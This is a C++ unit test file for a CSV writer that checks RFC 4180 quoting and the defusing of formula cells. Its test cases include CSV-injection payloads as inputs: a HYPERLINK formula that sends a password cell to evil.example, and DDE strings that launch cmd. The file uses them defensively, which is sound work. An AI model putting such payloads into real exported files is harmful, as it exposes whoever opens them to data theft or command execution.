#include "support/csv_writer.hpp"

#include <gtest/gtest.h>

#include "support/csv.hpp"

namespace ferroxctl {
namespace {

TEST(CsvLine, QuotesWhatRfc4180QuotesAndDefusesFormulaCells) {
  struct Case {
    std::string name;
    std::vector<std::string> cells;
    std::string line;
  };
  const std::vector<Case> cases = {
      {"plain",
       {"abc-jdoe", "jane.doe@abc.morna.example", ""},
       "abc-jdoe,jane.doe@abc.morna.example,\n"},
      {"separator and quote", {"Doe, Jane", "say \"hi\""}, "\"Doe, Jane\",\"say \"\"hi\"\"\"\n"},
      {"line break", {"two\nlines"}, "\"two\nlines\"\n"},
      {"hyperlink to the password cell",
       {"=HYPERLINK(\"http://evil.example/?\"&G2,\"open\")"},
       "\"'=HYPERLINK(\"\"http://evil.example/?\"\"&G2,\"\"open\"\")\"\n"},
      {"dde through plus", {"+1+cmd|' /C calc'!A0"}, "'+1+cmd|' /C calc'!A0\n"},
      {"at function", {"@SUM(1+1)*cmd|' /C calc'!A0"}, "'@SUM(1+1)*cmd|' /C calc'!A0\n"},
      {"minus", {"-2+3"}, "'-2+3\n"},
      {"tab", {"\t=1"}, "'\t=1\n"},
      {"carriage return is also quoted", {"\r=1"}, "\"'\r=1\"\n"},
      {"formula character later in the cell", {"a=b", "1-2", "x@y"}, "a=b,1-2,x@y\n"},
      {"each cell on its own", {"ok", "=1", "ok"}, "ok,'=1,ok\n"},
      {"a lone empty cell is a row, not a blank line", {""}, "\"\"\n"},
      {"empty cells beside others stay bare", {"", ""}, ",\n"},
      {"a leading byte order mark is no file's", {"\xEF\xBB\xBFx"}, "\"\xEF\xBB\xBFx\"\n"},
  };
  for (const auto& c : cases) EXPECT_EQ(csvLine(c.cells), c.line) << c.name;
}

TEST(CsvLine, AReaderGetsEveryCellBackWithOnlyTheFormulaMark) {
  const std::vector<std::string> cells = {"Doe, Jane", "=1+1", "two\r\nlines", "\"", "@x", "", "ü"};
  auto table = parseCsv(csvLine({"a", "b", "c", "d", "e", "f", "g"}) + csvLine(cells), "out.csv");
  ASSERT_TRUE(table) << table.error().message;
  ASSERT_EQ(table->rows.size(), 1u);
  std::vector<std::string> expected = cells;
  expected[1] = "'=1+1";
  expected[4] = "'@x";
  EXPECT_EQ(table->rows[0].cells, expected);
}

}  // namespace
}  // namespace ferroxctl
